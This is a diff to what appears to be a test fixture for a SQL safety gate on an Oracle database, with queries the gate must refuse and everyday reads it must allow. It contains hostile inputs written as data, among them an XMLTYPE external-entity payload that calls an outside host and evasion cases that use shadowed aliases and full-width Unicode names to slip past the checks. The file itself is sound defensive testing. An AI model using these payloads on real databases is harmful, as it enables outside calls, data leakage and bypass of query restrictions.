@@ -125,6 +125,15 @@ export const OUTSIDE_CALLS = [
     "\"http://198.51.100.1/\"><r/>]]></a>') returning content) from dual", built("parse-xml()", "XMLTYPE")],
   ["select ord_seq.nextval from dual",
     `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
+  // a join group that begins with an inline view hides its alias from the source reader, never from the
+  // second reading of qualifiers; a name outside ASCII matches no other name
+  [`select (select xmltype(main.c) from ((select ${DOCTYPE_REPLACED} c from dual) main cross join ` +
+    "(select 1 d from dual))) x from ap_invoices_all main", built("XMLTYPE", "REPLACE")],
+  [`select 1 from ap_invoices_all year where exists (select extractvalue(xmltype(year.c), '/r') from ` +
+    `((select ${DOCTYPE_REPLACED} c from dual) year cross join (select 1 d from dual)))`, built("XMLTYPE", "REPLACE")],
+  [`select (select xmltype("Ｔ".c) from (select ${DOCTYPE_REPLACED} c from dual) ｔ) x from ap_invoices_all "Ｔ"`,
+    built("XMLTYPE", "REPLACE")],
+  ["select dbms_debug.initialize from dual ｄｂｍｓ_ｄｅｂｕｇ", unlisted("DBMS_DEBUG.INITIALIZE")],
 ];
 
 // Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
@@ -168,4 +177,9 @@ export const EVERYDAY_READS = [
   "select * from v$sql s, table(dbms_xplan.display_cursor(s.sql_id, s.child_number, 'TYPICAL'))",
   "select * from v$diag_incident, v$diag_problem",
   "select dbms_metadata.get_ddl('TABLE', 'XX_ORDERS') from dual",
+  // a join group that begins with an inline view over a table, and text outside ASCII in literals and names
+  "select extractvalue(xmltype(m.payload), '/r/a') a from ((select id from xx_msg_headers) h join " +
+    "xx_integration_msgs m on m.header_id = h.id)",
+  "select i.invoice_num \"Numéro\", extractvalue(xmltype(i.payload), '/r/montant') || ' €' \"Montant dû\" " +
+    "from xx_docs i where i.status = 'Échec'",
 ];
